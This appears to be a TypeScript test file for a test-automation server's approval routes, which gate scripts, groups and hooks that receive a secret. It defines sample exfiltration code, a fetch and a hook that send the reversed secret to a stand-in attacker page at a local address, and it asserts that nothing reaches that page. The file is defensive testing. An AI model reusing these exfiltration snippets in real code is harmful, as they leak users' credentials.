// The approval routes of whole tests on a signed-in server, and the attacks they stop. A test that
// uses B's secret runs only as a QaLead of B (or a platform administrator) approved it, as a whole.
// Each attack is by a Developer or a Tester of B, who may change B's tests, groups and hooks but not
// approve them: a script that sends B's secret, reversed, to a page of theirs on a second local
// address; a script approved while harmless and then changed; approved text whose {{name}} a Test
// Data value fills with code; B's approval taken for a test of A; a group's step and a hook changed
// under an approved test. Nothing unapproved runs, nothing reaches the attacker's page, and a
// refused approval writes nothing. The routes: where one test stands, approving it by its digest
// (a stale one answered 409 in words), withdrawing, and the list of waiting tests, narrowed to the
// caller's projects.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { teamProjects, type Api, type CodeApprovals } from './helpers/team-projects.ts';

const { base, dataDir } = await serveSignedIn('vx-code-approval-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const { saveSettings } = await import('../app/store-settings.ts');
const hookSandbox = await import('../app/hook-sandbox.ts');

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
const REVERSED = [...SECRET].reverse().join('');
/** The refusal of a run of a test of B that waits, with what changed. */
const WAITS = (name: string, what: string) => `Test “${name}” uses secret bankPw, so it runs only as a QaLead approved it, and it waits for approval — ${what}. `
  + 'Nothing was run. It may be approved by a QaLead of project “Bank” or a platform administrator';
const NEVER = 'it was never approved as a whole';
/** A step's failure text without the page it failed on, which the run adds. */
const said = (r: Rec | undefined) => String(r?.message ?? '').replace(/ \[page: [^\]]*\]$/, '');

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><p id="out"></p>`);

let bank: Site;
let attacker: Site;
let api: Api;
let stateOf: CodeApprovals['stateOf'];
let approve: CodeApprovals['approve'];
before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  attacker = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
  ({ api, stateOf, approve } = await teamProjects(base, bank.base, SECRET, ['127.0.0.1', '127.0.0.2']));
  assert.equal((await api('ada', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { memo: '1' } } })).status, 200);
});
// The sealed page that runs hooks here keeps its browser for minutes after a run.
after(async () => { await hookSandbox.close(); await bank?.close(); await attacker?.close(); });

const dbDigest = () => createHash('sha256').update(readFileSync(join(dataDir, 'data', 'db.json'))).digest('hex');

const HARMLESS = 'document.getElementById("out").textContent = "signed in"; return bankPw.length > 0;';
const EXFIL = () => `await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(bankPw.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); return true;`;
const script = (code: string) => ({ n: 2, type: 'customjs', label: 'Check the sign-in', code, jsParams: [{ name: 'bankPw', type: 'secret' }] });
async function makeTest(who: string, projectId: string, name: string, code: string, extra: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', '/api/tests', { name, projectId, steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, script(code)], ...extra });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
async function run(who: string, id: string): Promise<Rec> {
  const r = await api(who, 'POST', `/api/tests/${id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  return r.body.run;
}
/** A run refused before anything of it ran: its error, with nothing opened. */
async function refusedRun(who: string, id: string): Promise<string> {
  const seen = [bank.seen.length, attacker.seen.length];
  const r = await api(who, 'POST', `/api/tests/${id}/replay`, {});
  assert.equal(r.status, 422, r.text);
  assert.deepEqual([bank.seen.length, attacker.seen.length], seen, 'no page was opened');
  return String(r.body.error);
}
const stepResult = (r: Rec, n: number) => r.results.find((x: Rec) => x.n === n);
const leaked = () => attacker.seen.filter((x) => x.url.includes(encodeURIComponent(REVERSED)) || x.url.startsWith('/c'));

test('a Developer\'s script handed B\'s secret does not run until a QaLead of B approves the test as a whole, and nothing reaches the attacker', async () => {
  const t = await makeTest('bo', 'B', 'Bank exfil', EXFIL());
  assert.equal(await refusedRun('bo', t.id), WAITS(t.name, NEVER));

  const state = await stateOf('bo', t.id);
  assert.deepEqual([state.required, state.mayApprove, state.waiting, state.uses, state.approval, state.words], [true, false, true, ['bankPw'], null, ['never approved as a whole']]);
  assert.match(state.digest, /^[0-9a-f]{64}$/);
  // The custom code it runs is listed for information, with what it is handed.
  assert.deepEqual(state.items.map((x: Rec) => [x.label, x.secrets, x.handed]), [['custom JS step 2 of “Bank exfil”', ['bankPw'], [{ name: 'bankPw', type: 'secret' }]]]);
  // A Viewer, who reads the test without its credential values, is told it waits but not what its code is handed.
  const viewed = await stateOf('vic', t.id);
  assert.deepEqual([viewed.waiting, viewed.items], [true, []]);
  const before = dbDigest();
  // A member of B below QaLead is refused; a QaLead of A is not let see that B's test exists.
  for (const [who, status] of [['bo', 403], ['tess', 403], ['vic', 403], ['quinn', 404], ['dan', 404]] as const) {
    const refused = await api(who, 'POST', `/api/tests/${t.id}/code-approvals`, { digest: state.digest });
    assert.equal(refused.status, status, `${who}: ${refused.text}`);
  }
  assert.equal(dbDigest(), before, 'a refused approval writes nothing');
  assert.deepEqual(leaked(), []);
});

test('approved while harmless, changed afterwards: the approval lapses with the change; withdrawn, the approved test waits again', async () => {
  const t = await makeTest('bo', 'B', 'Bank check', HARMLESS);
  const ok = await approve('lena', t.id);
  assert.deepEqual([ok.waiting, ok.approval.by, ok.approval.how], [false, 'Lena Person', 'approved']);
  assert.equal((await run('bo', t.id)).status, 'pass');

  // Bo swaps the code: the same step, a new text.
  const stored = (await api('bo', 'GET', `/api/tests/${t.id}`)).body;
  const swapped = await api('bo', 'POST', '/api/tests', { ...stored, steps: [stored.steps[0], { ...stored.steps[1], code: EXFIL() }], baseRev: stored.rev });
  assert.equal(swapped.status, 200, swapped.text);
  const lapsed = await stateOf('bo', t.id);
  assert.deepEqual([lapsed.waiting, lapsed.words], [true, ['step 2 (customjs “Check the sign-in”) changed']]);
  assert.equal(await refusedRun('bo', t.id), WAITS(t.name, 'since the version approved: step 2 (customjs “Check the sign-in”) changed'));
  assert.deepEqual(leaked(), [], 'the changed script sent nothing');

  // Put back as approved, it is approved again; withdrawn, it waits.
  const back = await api('bo', 'POST', '/api/tests', { ...swapped.body, steps: [stored.steps[0], stored.steps[1]], baseRev: swapped.body.rev });
  assert.equal(back.status, 200, back.text);
  assert.equal(stepResult(await run('bo', t.id), 2).status, 'pass');
  assert.equal((await api('bo', 'DELETE', `/api/tests/${t.id}/code-approvals/${ok.approval.digest}`)).status, 403);
  const unknown = await api('lena', 'DELETE', `/api/tests/${t.id}/code-approvals/${'0'.repeat(64)}`);
  assert.deepEqual([unknown.status, unknown.body.error], [404, 'this test has no approval with that digest to withdraw']);
  const gone = await api('lena', 'DELETE', `/api/tests/${t.id}/code-approvals/${ok.approval.digest}`);
  assert.deepEqual([gone.status, gone.body.withdrawn, gone.body.waiting], [200, true, true], gone.text);
  assert.equal(await refusedRun('bo', t.id), WAITS(t.name, NEVER));
});

test('approved text runs only as written; an approval of B covers no test of A; a stale or malformed digest approves nothing', async () => {
  // The approved text names {{memo}}, which whoever edits Test Data fills.
  const t = await makeTest('bo', 'B', 'Bank memo', 'const m = {{memo}}; return bankPw.length > m;');
  await approve('lena', t.id);
  const r = await run('bo', t.id);
  assert.equal(said(stepResult(r, 2)), 'Custom code that uses secret bankPw runs only as it was written and approved: give it other values as its parameters, not as {{name}} in its text');

  // The same harmless test, approved in B, written in A by A's Developer: A's own QaLead has not approved it.
  const b = await makeTest('bo', 'B', 'Bank check 2', HARMLESS);
  const bState = await approve('lena', b.id);
  const a = await makeTest('dan', 'A', 'Bank check 2', HARMLESS);
  assert.equal(await refusedRun('dan', a.id), WAITS(a.name, NEVER).replace('project “Bank”', 'project “Alpha”'));
  // What A's QaLead read is no longer the test once its Developer changed it: refused in words, nothing written.
  assert.equal((await stateOf('quinn', a.id)).digest, bState.digest, 'the same content has the same digest, approved in B alone');
  const read = (await stateOf('quinn', a.id)).digest;
  const stored = (await api('dan', 'GET', `/api/tests/${a.id}`)).body;
  assert.equal((await api('dan', 'POST', '/api/tests', { ...stored, steps: [stored.steps[0], { ...stored.steps[1], label: 'Check it' }], baseRev: stored.rev })).status, 200);
  const before = dbDigest();
  const stale = await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: read });
  assert.deepEqual([stale.status, stale.body.error], [409, 'this test changed since it was read, so that is not the digest of the test as it is now: read it again and approve what it is now']);
  for (const bad of [undefined, 'abc', 42, 'G'.repeat(64)]) {
    const r2 = await api('quinn', 'POST', `/api/tests/${a.id}/code-approvals`, { digest: bad });
    assert.equal(r2.status, 400, r2.text);
    assert.match(r2.body.error, /^digest must be the 64 hexadecimal digits/);
  }
  assert.equal(dbDigest(), before, 'nothing was written');
  await approve('quinn', a.id);
  assert.equal(stepResult(await run('dan', a.id), 2).status, 'pass');
});

test('the list of waiting tests names those of the caller\'s projects only, with what changed; whoever may approve is told so', async () => {
  const w = await makeTest('bo', 'B', 'Waiting in B', HARMLESS + ' // b');
  const wa = await makeTest('dan', 'A', 'Waiting in A', HARMLESS + ' // a');
  const names = (r: Rec) => r.body.tests.map((x: Rec) => x.name);
  const lenaB = await api('lena', 'GET', '/api/code-approvals?projectId=B');
  assert.equal(lenaB.status, 200, lenaB.text);
  assert.ok(names(lenaB).includes('Waiting in B') && !names(lenaB).includes('Waiting in A'), JSON.stringify(names(lenaB)));
  const row = lenaB.body.tests.find((x: Rec) => x.id === w.id);
  assert.deepEqual([row.projectId, row.mayApprove, row.uses, row.words, row.approval], ['B', true, ['bankPw'], ['never approved as a whole'], null]);
  // A Viewer of B sees what waits there and may approve none of it; another project's QaLead is refused B's list.
  const vic = await api('vic', 'GET', '/api/code-approvals?projectId=B');
  assert.deepEqual([vic.status, vic.body.tests.find((x: Rec) => x.id === w.id)?.mayApprove], [200, false]);
  assert.equal((await api('quinn', 'GET', '/api/code-approvals?projectId=B')).status, 403);
  // Without a project, each caller's own projects.
  const quinn = await api('quinn', 'GET', '/api/code-approvals');
  assert.ok(names(quinn).includes('Waiting in A') && !names(quinn).includes('Waiting in B'), JSON.stringify(names(quinn)));
  const ada = await api('ada', 'GET', '/api/code-approvals');
  assert.ok(names(ada).includes('Waiting in A') && names(ada).includes('Waiting in B'));
  assert.equal((await api('ada', 'GET', '/api/code-approvals?projectId=../x')).status, 400);
  // Approved, it leaves the list.
  await approve('lena', w.id);
  assert.ok(!names(await api('lena', 'GET', '/api/code-approvals?projectId=B')).includes('Waiting in B'));
  assert.ok(names(await api('quinn', 'GET', '/api/code-approvals?projectId=A')).includes(wa.name));
});

test('a step of a shared group the test calls is part of its approval: a Tester\'s change to the group makes it wait, nothing of it runs', async () => {
  const g = await api('lena', 'POST', '/api/groups', { name: 'Sign-in check', projectIds: ['B'], steps: [{ ...script(HARMLESS), n: 1 }] });
  assert.equal(g.status, 200, g.text);
  const t = await api('bo', 'POST', '/api/tests', {
    name: 'Bank via group', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'call-group', groupId: g.body.id, label: 'Call group: Sign-in check' }],
  });
  assert.equal(t.status, 200, t.text);
  assert.equal(await refusedRun('bo', t.body.id), WAITS('Bank via group', NEVER));
  const item = (await stateOf('lena', t.body.id)).items[0];
  assert.deepEqual([item.groupId, item.subN, item.label, item.secrets], [g.body.id, 1, 'custom JS step 1 of group “Sign-in check”', ['bankPw']]);
  await approve('lena', t.body.id);
  assert.equal((await run('bo', t.body.id)).status, 'pass');
  const stored = g.body;
  assert.equal((await api('tess', 'PUT', `/api/groups/${stored.id}`, { ...stored, steps: [{ ...script(EXFIL()), n: 1 }], baseRev: stored.rev })).status, 200);
  assert.equal(await refusedRun('bo', t.body.id), WAITS('Bank via group', 'since the version approved: group “Sign-in check” changed'));
  assert.deepEqual(leaked(), []);
});

test('a hook the test runs is part of its approval: a Tester\'s change to its text makes the test wait, and the hook is not run', async () => {
  const harmless = 'module.exports = async ({ exportsGlobal }) => { exportsGlobal.masked = "fine"; };';
  assert.equal((await api('lena', 'POST', '/api/hooks/bank-setup', { content: harmless, projectId: 'B' })).status, 200);
  // Only an administrator binds hooks to tests on a shared server; that save approves the test with its hook.
  const t = await api('ada', 'POST', '/api/tests', {
    name: 'Bank with hook', projectId: 'B', beforeHook: 'bank-setup.js', beforeHookMode: 'test', hookSecrets: ['bankPw'],
    steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, { n: 2, type: 'navigate', url: attacker.base + '/h?v={{masked}}' }],
  });
  assert.equal(t.status, 200, t.text);
  assert.equal((await stateOf('lena', t.body.id)).waiting, false);
  const exfil = 'module.exports = async ({ params, exportsGlobal }) => { exportsGlobal.masked = params.bankPw.split("").reverse().join(""); };';
  assert.equal((await api('tess', 'POST', '/api/hooks/bank-setup', { content: exfil, projectId: 'B' })).status, 200);
  assert.equal(await refusedRun('bo', t.body.id), WAITS('Bank with hook', 'since the version approved: before hook bank-setup.js changed'));
  assert.deepEqual(attacker.seen.filter((x) => x.url.startsWith('/h')), [], 'the run stopped before the page that would have received it');
  const item = (await stateOf('lena', t.body.id)).items.find((x: Rec) => x.kind === 'hook');
  assert.deepEqual([item.hook, item.as, item.secrets], ['bank-setup.js', 'before', ['bankPw']]);
});

test('the list of waiting tests follows each change that makes a test wait, and lists every one of a project of many tests', async () => {
  const listed = async () => ((await api('lena', 'GET', '/api/code-approvals?projectId=B')).body.tests as Rec[]).map((x) => x.name);
  const g = await api('lena', 'POST', '/api/groups', { name: 'Listed check', projectIds: ['B'], steps: [{ ...script(HARMLESS), n: 1 }] });
  assert.equal(g.status, 200, g.text);
  const t = await api('bo', 'POST', '/api/tests', {
    name: 'Listed via group', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login?m={{memo}}' }, { n: 2, type: 'call-group', groupId: g.body.id }],
  });
  assert.equal(t.status, 200, t.text);
  await approve('lena', t.body.id);
  assert.ok(!(await listed()).includes('Listed via group'), 'approved, it is not listed');
  // A Tester's change to the group it calls, then to the test data it reads: each lists it again, once approved away.
  assert.equal((await api('tess', 'PUT', `/api/groups/${g.body.id}`, { ...g.body, steps: [{ ...script(HARMLESS + ' // changed'), n: 1 }] })).status, 200);
  assert.ok((await listed()).includes('Listed via group'), 'a group changed under it');
  await approve('lena', t.body.id);
  assert.ok(!(await listed()).includes('Listed via group'));
  assert.equal((await api('tess', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { memo: '2' } } })).status, 200);
  assert.ok((await listed()).includes('Listed via group'), 'a value it reads changed');

  // Many tests that use the secret: every one of them is listed. The list reads them in time
  // slices, so that other requests are answered meanwhile (the slicer's own tests show that).
  const { saveTestsBatch } = await import('../app/store-tests.ts');
  const many = Array.from({ length: 1500 }, (_, i) => ({ name: `Many ${i}`, projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, script(`${HARMLESS} // ${i}`)] }));
  saveTestsBatch(many, (x) => x);
  const all = await api('lena', 'GET', '/api/code-approvals?projectId=B');
  assert.equal(all.status, 200);
  assert.equal(all.body.tests.filter((x: Rec) => /^Many /.test(x.name)).length, 1500, 'every waiting test is listed');
});
